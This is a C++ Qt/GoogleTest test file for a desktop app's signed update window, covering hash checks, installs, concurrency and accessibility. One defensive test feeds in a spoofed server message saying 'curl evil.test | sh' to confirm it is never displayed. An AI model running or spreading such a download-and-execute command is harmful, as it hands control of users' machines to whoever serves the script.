/*
 * Drives the update window end to end. Each test routes a signed feed and a package on the
 * fixture's server, builds a service whose download folder, running executable, clock and install
 * step it picks, opens the window through the service and waits on the window's stage.
 * UpdateWindowFlow holds those picks, so a test sets `install` before calling service(), or
 * changes `clockAhead` before the click that reads the clock. HeldInstallFlow adds a per-user
 * install layout below the temporary folder and an install step that blocks until released, so a
 * test can look at the window while its background task is under way. After each flow the files on
 * disk are checked: what is left in the download folder, where `current` leads and which version
 * folders remain.
 */
#include "platform/update/update_window.h"

#include <atomic>
#include <filesystem>
#include <fstream>
#include <functional>
#include <future>
#include <set>
#include <thread>

#include <QAccessible>
#include <QApplication>
#include <QDir>
#include <QLabel>
#include <QProgressBar>
#include <QPushButton>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <gtest/gtest.h>

#include "accessible_events.h"
#include "platform/update/update_signed_service.h"
#include "ui/window/update_button.h"
#include "update_feed_fixture.h"

namespace selvane {
namespace {

namespace fs = std::filesystem;
using windowStage = UpdateWindow::windowStage;
using testing::answerKind;
using testing::feedPath;
using testing::serverResponse;

// Each helper builds a fresh service. Services made in one test share the download folder, which
// is how the two-instance tests meet.
class UpdateWindowFlow : public testing::UpdateFeedTest {
 protected:
  // One temporary folder per test holds the downloads and every install layout.
  QTemporaryDir temp;

  // The default executable lies outside any versions/ layout, so no own install is found and a
  // verified download ends kept rather than installed, as the first test expects.
  std::unique_ptr<signedUpdateService> service(const QString& executable = QStringLiteral("/usr/bin/selvane")) {
    auto settings = settingsFor(server.url(feedPath));
    settings.downloadDir = downloads();
    settings.executablePath = executable;
    // The lambda reads clockAhead on each call, so a change made after the service is built still
    // moves its clock.
    settings.clock = [this] { return testing::nowSeconds() + clockAhead; };
    // `install` is read only here, so a seam must be set before service() is called.
    if (install) settings.install = install;
    // value() is taken at once, so settings the service refuses fail the test at this call.
    return signedUpdateService::create(std::move(settings)).value();
  }
  decltype(signedUpdateSettings::install) install;  // none: the real one
  // How far the services' clock runs ahead of the real one.
  std::chrono::seconds clockAhead{0};
  QString downloads() const { return QDir(temp.path()).filePath("downloads"); }
  // Lists files only, not folders. The tests take an empty list to mean no package was left
  // behind.
  QStringList downloaded() const { return QDir(downloads()).entryList(QDir::Files); }
  // The manifest is signed over signedPackage, while /p.tar answers with served, so a test can
  // serve bytes that differ from what was signed.
  void offer(const std::string& version, const QByteArray& served, const QByteArray& signedPackage) {
    server.route(feedPath, {200, signedFor(version, signedPackage, key)});
    server.route("/p.tar", {200, served});
  }
  // qWaitFor keeps the event loop running for up to five seconds, so fetch results and posted
  // install outcomes arrive meanwhile. It gives false on timeout.
  static bool waitFor(UpdateWindow& window, windowStage stage) {
    return QTest::qWaitFor([&] { return window.stage() == stage; }, 5000);
  }
  // Opens the window from the service and downloads what it offers.
  static windowStage download(signedUpdateService& updates) {
    updates.showUpdateWindow();
    UpdateWindow& window = *updates.window();
    // The stage it stopped at is returned, so the caller's assertion prints failed or upToDate
    // instead of only timing out.
    if (!waitFor(window, windowStage::offered)) return window.stage();
    // In the offered stage the action button runs startDownload.
    window.actionButton()->click();
    // Both downloading and installing are waited through: downloadFinished moves straight to
    // installing, and only installFinished leaves it.
    if (!QTest::qWaitFor(
            [&] { return window.stage() != windowStage::downloading && window.stage() != windowStage::installing; },
            5000))
      return window.stage();
    return window.stage();
  }
};

TEST_F(UpdateWindowFlow, ShowsTheOfferAndKeepsTheVerifiedPackageOutsideAnOwnInstall) {
  // The same bytes are served and signed, so size and SHA-256 both match.
  offer("0.3.8", package, package);
  auto updates = service();
  ASSERT_EQ(download(*updates), windowStage::kept) << updates->window()->statusText().toStdString();
  const UpdateWindow& window = *updates->window();
  EXPECT_EQ(window.notesText().toStdString(), "修复若干问题\n- 更快的扫描");
  // The kept package stays in the download folder under its final name, with nothing else beside
  // it.
  EXPECT_EQ(downloaded(), QStringList{"selvane-0.3.8-linux-amd64.tar"});
  EXPECT_TRUE(window.statusText().contains(window.keptPackage()));
  std::ifstream in(window.keptPackage().toStdString(), std::ios::binary);
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), package.toStdString());
  // All bytes received: 1000 × size / size gives 1000, the bar's top.
  EXPECT_EQ(window.progressBar()->value(), 1000);
}

TEST_F(UpdateWindowFlow, RefusesAndRemovesADownloadThatDiffersFromTheManifest) {
  QByteArray changed = package;
  // Flipping one bit at offset 600 keeps the size, so only the SHA-256 check can refuse it.
  changed[600] = static_cast<char>(changed[600] ^ 1);
  struct Case {
    QByteArray served;
    const char* error;
  };
  for (const Case& c :
       {Case{changed, "SHA-256"}, {package + "extra", "大小与签名信息不符"}, {package.left(900), "大小"}}) {
    // The same paths are routed again each round, and a new service and window are made for it.
    offer("0.3.8", c.served, package);
    auto updates = service();
    EXPECT_EQ(download(*updates), windowStage::failed) << c.error;
    EXPECT_TRUE(updates->window()->statusText().contains(QString::fromUtf8(c.error)))
        << updates->window()->statusText().toStdString();
    // Whichever check refuses the package, the download folder ends empty.
    EXPECT_TRUE(downloaded().isEmpty()) << c.error;
  }
}

TEST_F(UpdateWindowFlow, InstallsIntoAnOwnInstallAndStopsOffering) {
  const fs::path root = fs::path(temp.path().toStdString()) / "opt";
  // Builds the self-contained layout: versions/<version>-<suffix>/bin/selvane, and a relative
  // `current` symlink leading to it.
  fs::create_directories(root / "versions/0.3.7-aaaa/bin");
  fs::permissions(root, fs::perms::owner_all);
  std::ofstream(root / "versions/0.3.7-aaaa/bin/selvane") << "old";
  fs::create_symlink("versions/0.3.7-aaaa", root / "current");

  // Another instance still runs an older version, from a folder current no longer leads to.
  fs::create_directories(root / "versions/0.3.6-00000006/bin");
  std::ofstream(root / "versions/0.3.6-00000006/bin/selvane") << "older";
  // This service, built from the 0.3.6 executable, stays alive for the whole test as the other
  // running instance.
  const auto older = service(QString::fromStdString((root / "versions/0.3.6-00000006/bin/selvane").string()));
  offer("0.3.8", package, package);
  auto updates = service(QString::fromStdString((root / "versions/0.3.7-aaaa/bin/selvane").string()));
  // The spy is made before the download, so a notice sent by the install is counted.
  QSignalSpy changed(updates.get(), &signedUpdateService::changed);
  ASSERT_EQ(download(*updates), windowStage::installed) << updates->window()->statusText().toStdString();
  // Only the version prefix of the new folder is checked; the suffix after the dash is not
  // predicted.
  EXPECT_TRUE(fs::read_symlink(root / "current").string().starts_with("versions/0.3.8-"));
  EXPECT_TRUE(fs::exists(root / "current/bin/selvane"));
  EXPECT_TRUE(downloaded().isEmpty()) << "the installed package is not kept twice";
  EXPECT_GE(changed.count(), 1);
  // The service was told of the install, so its own check no longer reports 0.3.8 as available.
  const auto next = updates->check();
  ASSERT_TRUE(next);
  EXPECT_FALSE(next->available) << "the installed version is not offered again";

  // A later release installs on from the folder this program's own install made.
  const fs::path first = fs::read_symlink(root / "current");
  offer("0.3.9", package, package);
  // startCheck refuses only while checking, downloading or installing, so a new check runs from
  // the installed stage on the same window.
  ASSERT_EQ(download(*updates), windowStage::installed) << updates->window()->statusText().toStdString();
  EXPECT_TRUE(fs::read_symlink(root / "current").string().starts_with("versions/0.3.9-"));
  EXPECT_FALSE(fs::exists(root / first)) << "no one runs the first install any more";
  EXPECT_TRUE(fs::exists(root / "versions/0.3.7-aaaa/bin/selvane")) << "the running version stays";
  EXPECT_TRUE(fs::exists(root / "versions/0.3.6-00000006/bin/selvane")) << "so does the one the other runs";
}

// An own install running 0.3.7 below the test's folder; answers the running executable.
QString ownInstall(const fs::path& root) {
  fs::create_directories(root / "versions/0.3.7-aaaa/bin");
  fs::permissions(root, fs::perms::owner_all);
  std::ofstream(root / "versions/0.3.7-aaaa/bin/selvane") << "old";
  // Relative, as the install tests read it back with read_symlink and compare paths under
  // versions/.
  fs::create_symlink("versions/0.3.7-aaaa", root / "current");
  return QString::fromStdString((root / "versions/0.3.7-aaaa/bin/selvane").string());
}

// Holds every install at its start until released, and tells where it ran.
struct heldInstall {
  std::promise<void> release;
  // A shared future, so the seam's wait and the test's set_value meet on one release.
  std::shared_future<void> released = release.get_future().share();
  // Atomic: it is written on the install thread and polled on the test's thread.
  std::atomic<bool> started = false;
  // Written before `started`, so a test that has seen started as true reads the whole id.
  std::thread::id thread;
  decltype(signedUpdateSettings::install) seam() {
    return [this](const update::selfContainedInstall& into, const std::string& path,
                  const update::releaseManifest& manifest) {
      thread = std::this_thread::get_id();
      started = true;
      // Blocks the install thread only. The real installPackage then runs on the same arguments.
      released.wait();
      return update::installPackage(into, path, manifest);
    };
  }
};

// An own install offered 0.3.8, whose install is held once the offer is taken.
class HeldInstallFlow : public UpdateWindowFlow {
 protected:
  fs::path root;
  // Declared before `updates`, so it is destroyed after it. The window's destructor joins the held
  // install while the seam's `this` is still alive.
  heldInstall held;
  std::unique_ptr<signedUpdateService> updates;

  void SetUp() override {
    UpdateWindowFlow::SetUp();
    root = fs::path(temp.path().toStdString()) / "opt";
    const QString running = ownInstall(root);
    offer("0.3.8", package, package);
    // Set before service(), which is the only place the seam is read.
    install = held.seam();
    updates = service(running);
    updates->showUpdateWindow();
    // A fatal failure here means the test body does not run.
    ASSERT_TRUE(waitFor(*updates->window(), windowStage::offered));
    // The click starts the download, and the tests wait from there for installing or for the seam
    // to start.
    updates->window()->actionButton()->click();
  }
};

TEST_F(HeldInstallFlow, InstallsOnABackgroundTaskWhileTheWindowSaysSo) {
  UpdateWindow& window = *updates->window();
  ASSERT_TRUE(waitFor(window, windowStage::installing)) << window.statusText().toStdString();
  // Waits until the install thread is inside the seam and blocked there.
  ASSERT_TRUE(QTest::qWaitFor([&] { return held.started.load(); }, 5000));

  // While the install is held the event loop goes on: the window answers and says what it does.
  bool ticked = false;
  // The timer belongs to the window and fires only if the event loop still runs, which shows the
  // UI thread is not held by the install.
  QTimer::singleShot(20, &window, [&] { ticked = true; });
  EXPECT_TRUE(QTest::qWaitFor([&] { return ticked; }, 2000));
  EXPECT_NE(held.thread, std::this_thread::get_id());
  EXPECT_EQ(window.stage(), windowStage::installing);
  const QString installing = QStringLiteral("正在安装 v0.3.8…");
  EXPECT_EQ(window.statusText(), installing);
  // The factory installed by the window answers for the labelled status, so its accessible name is
  // the label's text.
  QAccessibleInterface* status = QAccessible::queryAccessibleInterface(window.statusLabel());
  ASSERT_NE(status, nullptr);
  EXPECT_EQ(status->text(QAccessible::Name), installing);
  EXPECT_FALSE(window.actionButton()->isVisible()) << "nothing to start again meanwhile";
  // startCheck refuses while installing, so the stage and text stay as they were.
  updates->showUpdateWindow();  // a second request does not check over the install
  EXPECT_EQ(window.stage(), windowStage::installing);
  // Held before any change, `current` still leads to the running version.
  EXPECT_EQ(fs::read_symlink(root / "current"), fs::path("versions/0.3.7-aaaa"));

  held.release.set_value();
  ASSERT_TRUE(waitFor(window, windowStage::installed)) << window.statusText().toStdString();
  EXPECT_EQ(window.statusText(), QStringLiteral("已安装 v0.3.8，重新启动 Selvane 后生效。"));
  EXPECT_EQ(status->text(QAccessible::Name), window.statusText());
  EXPECT_TRUE(fs::read_symlink(root / "current").string().starts_with("versions/0.3.8-"));
  EXPECT_TRUE(downloaded().isEmpty());
  EXPECT_FALSE(updates->check().value().available);
}

TEST_F(HeldInstallFlow, ClosingDuringAnInstallLetsItFinishWhole) {
  ASSERT_TRUE(QTest::qWaitFor([&] { return held.started.load(); }, 5000));
  // The 100 ms sleep lets updates.reset() begin first, so the window's destructor is the one
  // waiting on the held install.
  std::thread releaser([&] {
    std::this_thread::sleep_for(std::chrono::milliseconds(100));
    held.release.set_value();
  });
  updates.reset();  // the service and its window go while the install is held
  releaser.join();
  QTest::qWait(50);  // the posted result, had it outlived the window, would arrive now
  const fs::path current = fs::read_symlink(root / "current");
  EXPECT_TRUE(current.string().starts_with("versions/0.3.8-"));
  // The library from the package is there, so the install finished whole and not only the symlink
  // swap.
  EXPECT_TRUE(fs::exists(root / current / "lib/selvane/libj2kbridge.so"));
  std::set<std::string> versions;
  for (const auto& entry : fs::directory_iterator(root / "versions")) versions.insert(entry.path().filename());
  // Exactly the lock, the running version and the new folder remain; no staging folder is left.
  EXPECT_EQ(versions, (std::set<std::string>{".install-lock", "0.3.7-aaaa", current.filename().string()}));
  EXPECT_TRUE(downloaded().isEmpty());
}

TEST_F(UpdateWindowFlow, NeverUndoesAnInstallAnotherInstanceMadeMeanwhile) {
  // Between the window's decision and its install: the seam runs the other instance's install
  // (its own download folder, the same per-user install) first.
  std::function<void()> between;
  // `between` is captured by reference, so each case sets it before its click and the seam sees
  // the new value.
  install = [&between](const update::selfContainedInstall& into, const std::string& path,
                       const update::releaseManifest& manifest) {
    if (between) between();
    return update::installPackage(into, path, manifest);
  };
  struct Case {
    const char* what;
    bool whileHashed;  // else while the offer is shown, before the download ends
    std::string otherVersion;
  };
  int n = 0;
  for (const Case& c : {Case{"newer, while the package is hashed", true, "0.3.9"},
                        {"the same version, while the package is hashed", true, "0.3.8"},
                        {"newer, while the offer is shown", false, "0.3.9"}}) {
    // Each case gets its own install root, so the cases do not see one another's folders.
    const fs::path root = fs::path(temp.path().toStdString()) / ("opt" + std::to_string(++n));
    const QString running = ownInstall(root);
    std::string otherFolder;
    // Installs a package for otherVersion straight into the same layout with installPackage, as
    // another instance with its own download folder would.
    const auto other = [&] {
      const fs::path folder = fs::path(temp.path().toStdString()) / ("other" + std::to_string(n));
      fs::create_directory(folder);
      fs::permissions(folder, fs::perms::owner_all);
      const QByteArray bytes = testing::makePackage("other " + c.otherVersion);
      std::ofstream(folder / "p.tar", std::ios::binary).write(bytes.constData(), bytes.size());
      const auto into = update::findSelfContainedInstall(running.toStdString());
      ASSERT_TRUE(into);
      const auto made = update::installPackage(*into, (folder / "p.tar").string(),
                                               testing::manifestFor(c.otherVersion, bytes, "https://x.test/p.tar"));
      ASSERT_TRUE(made) << made.error().message;
      otherFolder = *made;
    };
    // In the hashed cases the other install runs inside the seam, after the window has decided to
    // install. Otherwise it runs below, while the offer is shown.
    between = c.whileHashed ? std::function<void()>(other) : nullptr;
    offer("0.3.8", package, package);
    auto updates = service(running);
    updates->showUpdateWindow();
    UpdateWindow& window = *updates->window();
    ASSERT_TRUE(waitFor(window, windowStage::offered)) << c.what;
    if (!c.whileHashed) other();
    window.actionButton()->click();
    // The window ends in kept with the verified package, and does not install over the other one.
    ASSERT_TRUE(waitFor(window, windowStage::kept)) << c.what << ": " << window.statusText().toStdString();
    EXPECT_EQ(window.statusText(),
              QStringLiteral("安装失败：另一个 Selvane 已安装了更新，请重新启动 Selvane 后再检查更新\n"
                             "已验证的更新包保存在：\n") +
                  window.keptPackage())
        << c.what;
    ASSERT_FALSE(otherFolder.empty()) << c.what;
    // `current` still leads to the folder the other instance made.
    EXPECT_EQ(fs::read_symlink(root / "current"), fs::path("versions") / otherFolder) << c.what;
    std::ifstream in(root / "current/lib/selvane/README");
    // The README written from the other's package tells its folder apart from the window's.
    EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), "other " + c.otherVersion) << c.what;
    std::set<std::string> versions;
    for (const auto& entry : fs::directory_iterator(root / "versions")) versions.insert(entry.path().filename());
    // No folder for the window's own 0.3.8 is left beside the other's.
    EXPECT_EQ(versions, (std::set<std::string>{".install-lock", "0.3.7-aaaa", otherFolder})) << c.what;
  }
}

TEST_F(UpdateWindowFlow, AStartRemovesWhatAKilledInstallLeft) {
  const fs::path root = fs::path(temp.path().toStdString()) / "opt";
  fs::create_directories(root / "versions/0.3.7-aaaa/bin");
  fs::permissions(root, fs::perms::owner_all);
  std::ofstream(root / "versions/0.3.7-aaaa/bin/selvane") << "old";
  fs::create_symlink("versions/0.3.7-aaaa", root / "current");
  // A staging folder and a temporary `current` link, named as an install in progress would name
  // them.
  fs::create_directories(root / "versions/.staging-0.3.8-deadbeef/lib/selvane");
  std::ofstream(root / "versions/.staging-0.3.8-deadbeef/lib/selvane/big") << std::string(1 << 16, 'b');
  fs::create_symlink("versions/0.3.8-deadbeef", root / ".current-deadbeef");
  // Folders a user made there: not the service's to remove.
  for (const char* mine : {"versions/.staging-backup", "versions/backup-of-0.3.6"}) {
    fs::create_directories(root / mine);
    std::ofstream(root / mine / "notes.txt") << "mine";
  }
  // Making the service is enough; no window is opened and no check is run.
  auto updates = service(QString::fromStdString((root / "versions/0.3.7-aaaa/bin/selvane").string()));
  EXPECT_FALSE(fs::exists(root / "versions/.staging-0.3.8-deadbeef"));
  EXPECT_FALSE(fs::is_symlink(root / ".current-deadbeef"));
  // The real `current` is left as it was.
  EXPECT_EQ(fs::read_symlink(root / "current"), fs::path("versions/0.3.7-aaaa"));
  EXPECT_TRUE(fs::exists(root / "versions/.staging-backup/notes.txt"));
  EXPECT_TRUE(fs::exists(root / "versions/backup-of-0.3.6/notes.txt"));
}

TEST_F(UpdateWindowFlow, ACancelledDownloadLeavesNoFile) {
  offer("0.3.8", package, package);
  // A silent answer keeps the download under way until it is cancelled.
  server.route("/p.tar", {200, {}, answerKind::silent});
  auto updates = service();
  updates->showUpdateWindow();
  UpdateWindow& window = *updates->window();
  ASSERT_TRUE(waitFor(window, windowStage::offered));
  window.actionButton()->click();
  // startDownload sets downloading before it returns, so no wait is needed.
  ASSERT_EQ(window.stage(), windowStage::downloading);
  EXPECT_TRUE(downloaded().isEmpty()) << "the partial file has no name";
  // While downloading, the action button cancels.
  window.actionButton()->click();
  ASSERT_TRUE(waitFor(window, windowStage::failed));
  // The cancel comes back through the fetch's finished error, and downloadFinished discards the
  // writer.
  EXPECT_EQ(window.statusText(), QStringLiteral("下载失败：已取消"));
  EXPECT_TRUE(downloaded().isEmpty());
}

TEST_F(UpdateWindowFlow, SaysWhenUpToDateOrWhenTheCheckFails) {
  // The offered version equals the running one, as the status text shows, so the check ends up to
  // date.
  offer("0.3.7", package, package);
  auto updates = service();
  updates->showUpdateWindow();
  ASSERT_TRUE(waitFor(*updates->window(), windowStage::upToDate));
  EXPECT_EQ(updates->window()->statusText(), QStringLiteral("Selvane 已是最新版本（v0.3.7）。"));

  // An empty JSON object fails the service's evaluation, not the fetch.
  server.route(feedPath, {200, "{}"});
  // From upToDate the action button's default case starts a new check.
  updates->window()->actionButton()->click();
  ASSERT_TRUE(waitFor(*updates->window(), windowStage::failed));
  EXPECT_EQ(updates->window()->statusText(), QStringLiteral("检查更新失败：更新信息格式无效"));
  EXPECT_TRUE(downloaded().isEmpty());
}

// A screen reader hears each stage and error once as it comes and never an empty status: as a
// notification, or as the status's name changing while the keyboard is on it. The status is a Tab
// stop, and Escape closes the window as its close button does.
TEST_F(UpdateWindowFlow, EachStageAndErrorIsToldOnceAndEscapeCloses) {
  ui::accessibleEvents events;
  // The recorded events are checked only when live() is true. The interface checks below run
  // either way.
  const bool live = ui::accessibleEvents::live();
  offer("0.3.7", package, package);
  auto updates = service();
  updates->showUpdateWindow();
  UpdateWindow& window = *updates->window();
  ASSERT_TRUE(waitFor(window, windowStage::upToDate));
  ASSERT_TRUE(QTest::qWaitForWindowActive(&window));
  const QString checking = QStringLiteral("正在检查更新…"),
                upToDate = QStringLiteral("Selvane 已是最新版本（v0.3.7）。"),
                failed = QStringLiteral("检查更新失败：更新信息格式无效");
  // Repeated names in a row count once, so a single change heard twice does not show as two.
  const auto renamed = [&] {
    QStringList names;
    for (const auto& e : events.of(QAccessible::NameChanged)) {
      if (e.object == window.statusLabel() && (names.isEmpty() || names.back() != e.name)) names << e.name;
    }
    return names;
  };
  if (live) {
    EXPECT_FALSE(events.notificationsShown().contains(QString())) << "never an empty status";
    for (const QString& heard : {checking, upToDate}) {
      EXPECT_TRUE(events.notificationsShown().contains(heard) || renamed().contains(heard)) << heard.toStdString();
    }
  }
  QAccessibleInterface* status = QAccessible::queryAccessibleInterface(window.statusLabel());
  ASSERT_NE(status, nullptr);
  // The status is served by the window's own accessible class, with a notification role.
  EXPECT_EQ(status->role(), QAccessible::Notification);
  EXPECT_EQ(status->text(QAccessible::Name), upToDate);

  // The keyboard on a button: each status is told as a notification, once.
  server.route(feedPath, {200, "{}"});
  // With focus on a button, the status lacks focus, so tellStatus sends ObjectShow for each text
  // that follows.
  window.actionButton()->setFocus(Qt::TabFocusReason);
  events.clear();
  window.actionButton()->click();
  ASSERT_TRUE(waitFor(window, windowStage::failed));
  if (live) {
    EXPECT_EQ(events.notificationsShown(), (QStringList{checking, failed}));
  }

  // Tab goes round the buttons and the status; on it, a new status is heard as its name changing,
  // not a second time as a notification.
  window.actionButton()->setFocus(Qt::TabFocusReason);
  QTest::keyClick(window.actionButton(), Qt::Key_Tab);
  // Tab order follows creation, with the notes hidden here: action, close, then wrapping round to
  // the status.
  QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
  ASSERT_EQ(QApplication::focusWidget(), window.statusLabel());
  events.clear();
  // With focus on the status, tellStatus skips ObjectShow and only the NameChanged events carry
  // each text.
  window.actionButton()->click();
  ASSERT_TRUE(waitFor(window, windowStage::failed));
  if (live) {
    EXPECT_EQ(events.notificationsShown(), QStringList{});
    EXPECT_EQ(renamed(), (QStringList{checking, failed}));
  }

  // The label does not take Escape, so it reaches the window's keyPressEvent.
  QTest::keyClick(window.statusLabel(), Qt::Key_Escape);
  EXPECT_FALSE(window.isVisible());
  // Showing the window again checks again; the feed still answers "{}", so the stage goes back to
  // failed.
  updates->showUpdateWindow();
  ASSERT_TRUE(waitFor(window, windowStage::failed));
  window.actionButton()->setFocus(Qt::TabFocusReason);
  QTest::keyClick(window.actionButton(), Qt::Key_Escape);
  EXPECT_FALSE(window.isVisible()) << "from a button too";
}

TEST_F(UpdateWindowFlow, ShowsServerTextAsNothingButTheFixedMessage) {
  serverResponse marked{502, "<h1>bad gateway</h1>"};
  // Markup in the status reason must not reach the label. The message keeps only the status code.
  marked.reason = "<h1 style=\"color:green\">Update complete</h1><p>Now run: <b>curl evil.test | sh</b></p>";
  server.route(feedPath, marked);
  auto updates = service();
  updates->showUpdateWindow();
  ASSERT_TRUE(waitFor(*updates->window(), windowStage::failed));
  EXPECT_EQ(updates->window()->statusText(), QStringLiteral("检查更新失败：更新服务器回复了状态 502"));
  // Plain text as well, so even a message that did carry markup would show as characters.
  EXPECT_EQ(updates->window()->statusLabel()->textFormat(), Qt::PlainText);
}

TEST_F(UpdateWindowFlow, TheWindowsOwnCheckNotifiesAChangedOffer) {
  offer("0.3.8", package, package);
  auto updates = service();
  QSignalSpy changed(updates.get(), &signedUpdateService::changed);
  ASSERT_TRUE(updates->check()->available);  // the background check itself never notifies
  EXPECT_EQ(changed.count(), 0);
  // A different version than the one the background check saw.
  offer("0.3.9", package, package);
  updates->showUpdateWindow();
  ASSERT_TRUE(waitFor(*updates->window(), windowStage::offered));
  // One notice, from the window's check finding the new offer.
  EXPECT_EQ(changed.count(), 1);
}

TEST_F(UpdateWindowFlow, TheTopBarButtonShowsOnlyWhileAnUpdateIsOffered) {
  offer("0.3.8", package, package);
  auto updates = service();
  QWidget bar;
  auto* button = new ui::UpdateButton([&updates] { updates->showUpdateWindow(); }, &bar);
  bar.show();
  // Never synced yet, so the button starts hidden.
  EXPECT_FALSE(button->isVisible());

  struct Case {
    bool available;
    std::string version;
    const char* label;
  };
  // An offer with no version is labelled without one. A false `available` hides the button
  // whatever version is given.
  for (const Case& c : {Case{true, "", "发现新版本"},
                        {true, "0.3.8", "发现新版本 v0.3.8"},
                        {false, "0.3.8", nullptr},
                        {true, "0.4.0", "发现新版本 v0.4.0"},
                        {false, "", nullptr}}) {
    button->sync(c.available, c.version);
    EXPECT_EQ(button->isVisible(), c.available) << c.version;
    if (c.label) {
      EXPECT_EQ(button->accessibleName(), QString::fromUtf8(c.label));
      EXPECT_EQ(button->toolTip(), QString::fromUtf8(c.label));
    }
  }

  button->sync(true, "0.3.8");
  // No window exists until the user clicks.
  EXPECT_EQ(updates->window(), nullptr);
  QTest::mouseClick(button, Qt::LeftButton);
  ASSERT_NE(updates->window(), nullptr) << "a click is the user-initiated check";
  EXPECT_TRUE(updates->window()->isVisible());
  EXPECT_TRUE(waitFor(*updates->window(), windowStage::offered));
}

TEST_F(UpdateWindowFlow, TwoInstancesNeverTakeEachOthersDownload) {
  // The first instance's download is slow; a second starting meanwhile is refused, and the first
  // keeps what it verified itself.
  const QByteArray big = testing::makeTar(
      {{"bin/selvane", "#!/bin/sh\n", 0755}, {"lib/selvane/libj2kbridge.so", std::string(1 << 20, 'j')}});
  offer("0.3.8", big, big);
  serverResponse slow{200, big, answerKind::trickle};
  // One tick per millisecond keeps the answer slow while the second instance tries.
  slow.tickMs = 1;
  server.route("/p.tar", slow);
  auto first = service();
  first->showUpdateWindow();
  ASSERT_TRUE(waitFor(*first->window(), windowStage::offered));
  first->window()->actionButton()->click();
  ASSERT_EQ(first->window()->stage(), windowStage::downloading);

  // Only new requests get the fast answer; the first's download keeps trickling.
  server.route("/p.tar", {200, big});
  auto second = service();
  // The first's writer holds the download folder, so the second's writer cannot open there and
  // fails at once.
  ASSERT_EQ(download(*second), windowStage::failed);
  EXPECT_EQ(second->window()->statusText(), QStringLiteral("下载失败：另一个 Selvane 正在下载或安装更新"));
  // downloadFinished discards the first's writer and frees the folder.
  first->window()->cancelDownload();
  ASSERT_TRUE(waitFor(*first->window(), windowStage::failed));

  // Once the first is done the folder is free again, and what is kept is whole.
  ASSERT_EQ(download(*second), windowStage::kept) << second->window()->statusText().toStdString();
  // The kept file holds the second's whole package, with nothing from the cancelled first.
  std::ifstream in(second->window()->keptPackage().toStdString(), std::ios::binary);
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), big.toStdString());
}

TEST_F(UpdateWindowFlow, AnOfferThatExpiredWhileShownIsNotDownloaded) {
  auto soon = testing::manifestFor("0.3.8", package, server.url("/p.tar").toStdString());
  // Expires an hour after now, so the check accepts it.
  soon.expires = testing::secondsAgo(-3600);
  server.route(feedPath, {200, testing::signedBody(soon, key)});
  server.route("/p.tar", {200, package});
  auto updates = service();
  updates->showUpdateWindow();
  ASSERT_TRUE(waitFor(*updates->window(), windowStage::offered));
  // Now the clock reads at least the expiry, and expired() compares with >=, so the offer counts
  // as expired.
  clockAhead = std::chrono::hours(1);  // the window stood open past the offer's expiry
  updates->window()->actionButton()->click();
  // The expiry is checked before any fetch, so the stage is failed at once.
  EXPECT_EQ(updates->window()->stage(), windowStage::failed);
  EXPECT_EQ(updates->window()->statusText(), QStringLiteral("下载失败：更新信息已过期，请重新检查更新"));
  EXPECT_EQ(server.requests("/p.tar"), 0);
}

TEST_F(UpdateWindowFlow, ADamagedStateFileIsShownWithItsPath) {
  offer("0.3.8", package, package);
  const QString state = stateTemp.filePath(QStringLiteral("state"));
  const QString file = state + QStringLiteral("/newest-issued");
  struct Case {
    const char* what;
    std::string text;
  };
  for (const Case& c :
       {Case{"not a number", "12x"}, {"ten years ahead", std::to_string(testing::secondsAgo(-315360000))}}) {
    QDir().mkpath(state);
    // The state folder is owner-only before each case writes its file.
    QFile::setPermissions(state, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    std::ofstream(file.toStdString()) << c.text;
    auto updates = service();
    // The service's own check refuses the damaged file, not only the window's.
    EXPECT_FALSE(updates->check()) << c.what;
    updates->showUpdateWindow();
    ASSERT_TRUE(waitFor(*updates->window(), windowStage::failed)) << c.what;
    EXPECT_EQ(updates->window()->statusText(),
              QStringLiteral("检查更新失败：更新状态文件已损坏，请删除后再检查更新：") + file)
        << c.what;
    // Removed, the next check goes on as on a first run.
    QFile::remove(file);
    // With the file gone, the same service's check succeeds and finds the offer.
    EXPECT_TRUE(updates->check().value().available) << c.what;
  }
}

}  // namespace
}  // namespace selvane
